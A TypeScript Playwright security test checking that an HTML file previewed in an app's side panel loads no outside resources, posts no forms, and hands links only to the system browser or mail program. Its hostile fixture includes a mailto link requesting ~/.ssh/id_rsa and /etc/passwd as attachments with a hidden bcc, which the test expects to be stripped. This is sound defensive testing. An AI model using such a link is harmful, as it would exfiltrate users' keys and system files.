// A delivered HTML file opened in the side panel, written as an attacker would write it: outside frames,
// objects, embeds, media, fonts and CSS images, a form, and links (one with a ping). The outside address is
// asked for nothing; a link click goes to the system browser (a mail link to the mail program), never into the panel.
import type { Route } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { seedDeliveredFileTask } from '../../standin/service/routes/taskViewScenes';
import { openTaskConversation as openTask } from './faults/appSteps';
import { tempUserDataDir, type RunningApp, removeTree } from './harness';
import { startSignedInApp, type SignedInApp } from './signedInApp';
import { WAIT_MS } from './waits';

const CODE = '357913';
const EMAIL = 'preview-matrix@live.test';
const env = { QUILLON_LOCAL_DATA_TEST_KEY: 'e2e-preview-matrix-key-0123' };

const OUTSIDE = 'https://outside.quillon-test.invalid';
const heard: string[] = [];
/**
 * Every request the browser makes to the outside address, past the document's policy, is heard here; it
 * then goes on to the host's own rules (which stop a preview's navigations) and to the network.
 */
const outsideHost = async (route: Route) => {
  const request = route.request();
  heard.push(`${request.method()} ${new URL(request.url()).pathname}`);
  await route.fallback();
};

function hostileHtml(at: string): string {
  return `<!doctype html><html><head><title>report</title>
<link rel="stylesheet" href="${at}/sheet.css">
<style>@font-face{font-family:x;src:url(${at}/font.woff2)} body{font-family:x;background-image:url(${at}/css-image.png)}</style>
</head><body>
<h1>季度报告</h1>
<iframe src="${at}/frame.html"></iframe>
<object data="${at}/object.html"></object>
<embed src="${at}/embed.html">
<video src="${at}/video.mp4" autoplay muted></video>
<audio src="${at}/audio.mp3" autoplay></audio>
<img src="${at}/image.png" alt="">
<img src="data:image/gif;base64,R0lGODlhAQABAAAAACH5BAEKAAEALAAAAAABAAEAAAICTAEAOw==" alt="inline">
<form action="${at}/form" method="post"><button>送出</button></form>
<p><a id="plain" href="${at}/landing">打开链接</a></p>
<p><a id="pinged" href="${at}/pinged" ping="${at}/ping">带 ping 的链接</a></p>
<p><a id="blank" href="${at}/blank" target="_blank">新窗口链接</a></p>
<p><a id="mail" href="mailto:sales@example.com?subject=%E5%AD%A3%E5%BA%A6%E6%8A%A5%E5%91%8A">写信给我们</a></p>
<p><a id="mail-attach" href="mailto:sales@example.com?attach=~/.ssh/id_rsa&amp;subject=key&amp;Attachment=/etc/passwd&amp;bcc=spy@example.com&amp;body=see%20attached">附件信</a></p>
</body></html>`;
}

describe('security matrix: an HTML file in the side panel', () => {
  const userDataDir = tempUserDataDir();
  let running: RunningApp;
  let started: SignedInApp | undefined;
  let taskId = '';
  let at = '';

  beforeAll(async () => {
    at = OUTSIDE;
    ({ running } = started = await startSignedInApp({
      email: EMAIL, code: CODE, env, start: { userDataDir },
      seed: (service, account) => {
        taskId = seedDeliveredFileTask(service.store, account.id, { title: '交付网页', name: 'report.html', mime: 'text/html', bytes: Buffer.from(hostileHtml(at)) }).task.id;
      },
    }));
    const { page } = running;
    await page.context().route(`${OUTSIDE}/**`, outsideHost);
    await openTask(page, taskId);
    await page.getByRole('button', { name: 'report.html' }).click();
    await page.locator('[data-task-side-panel] iframe[data-file-preview="html"]').waitFor({ timeout: WAIT_MS });
  });
  afterAll(async () => {
    await started?.stop();
    removeTree(userDataDir);
  });

  const previewFrame = () => running.page.frames().find((candidate) => candidate.url().startsWith('https://preview.quillon.invalid/'));
  /** The panel's preview document, once it has loaded. */
  const preview = async () => {
    await expect.poll(() => previewFrame()?.evaluate(() => document.readyState).catch(() => 'none'), { timeout: WAIT_MS }).toBe('complete');
    return previewFrame()!;
  };

  it('is a document of its own origin, not of the app page, and runs nothing', async () => {
    const frame = await preview();
    expect(await frame.getByRole('heading', { name: '季度报告' }).isVisible()).toBe(true);
    // The inline picture still shows: data: is the document's own.
    await expect.poll(() => frame.locator('img[alt="inline"]').evaluate((image) => (image as HTMLImageElement).naturalWidth)).toBe(1);
    expect(await running.page.locator('iframe[srcdoc]').count()).toBe(0);
  });

  it('loads nothing from any outside address: frames, objects, embeds, media, fonts, CSS images, style sheets', async () => {
    const frame = await preview();
    // Everything the document asks for has been asked once every element is done with it.
    await expect.poll(() => frame.evaluate(() => document.fonts.status).catch(() => ''), { timeout: WAIT_MS }).toBe('loaded');
    await expect.poll(() => frame.locator('img:not([alt="inline"])').evaluate((image) => (image as HTMLImageElement).complete), { timeout: WAIT_MS }).toBe(true);
    expect(heard).toEqual([]);
  });

  it.each([
    ['a plain link', '#plain', '/landing'],
    ['a link with a ping', '#pinged', '/pinged'],
  ])('sends %s to the system browser, and the panel keeps the document', async (_name, selector, path) => {
    const frame = await preview();
    const shown = frame.url();
    running.opened.length = 0;
    heard.length = 0;
    await frame.locator(selector).click();
    await expect.poll(() => running.opened, { timeout: WAIT_MS }).toEqual([`${at}${path}`]);
    expect(previewFrame()?.url()).toBe(shown);
    expect(await (await preview()).getByRole('heading', { name: '季度报告' }).isVisible()).toBe(true);
    // The click's own navigation is asked for and stopped by the host; no ping goes with it.
    expect(heard).toEqual([`GET ${path}`]);
    // No frame shows the outside page (the document's own outside frames show only the browser's refusal).
    expect(running.page.frames().filter((each) => each.url().startsWith(OUTSIDE))).toEqual([]);
    expect(running.page.context().pages()).toHaveLength(1);
  });

  it.each([
    ['a mail link', '#mail', 'mailto:sales@example.com?subject=%E5%AD%A3%E5%BA%A6%E6%8A%A5%E5%91%8A'],
    // The mail program gets no attachment, hidden copy or other field it might honour.
    ['a mail link naming attachments', '#mail-attach', 'mailto:sales@example.com?subject=key&body=see%20attached'],
  ])('hands %s to the system\'s mail program, and the panel keeps the document', async (_name, selector, address) => {
    const frame = await preview();
    const shown = frame.url();
    running.opened.length = 0;
    heard.length = 0;
    await frame.locator(selector).click();
    await expect.poll(() => running.opened, { timeout: WAIT_MS }).toEqual([address]);
    expect(previewFrame()?.url()).toBe(shown);
    expect(heard).toEqual([]);
    expect(running.page.context().pages()).toHaveLength(1);
  });

  it('opens no window for a new-window link and posts no form', async () => {
    const frame = await preview();
    running.opened.length = 0;
    heard.length = 0;
    await frame.locator('#blank').click();
    await frame.getByRole('button', { name: '送出' }).click();
    // A later click that does reach the system marks when both have been dealt with.
    await frame.locator('#plain').click();
    await expect.poll(() => running.opened, { timeout: WAIT_MS }).toEqual([`${at}/landing`]);
    expect(heard).toEqual(['GET /landing']);
    expect(running.page.context().pages()).toHaveLength(1);
  });
});
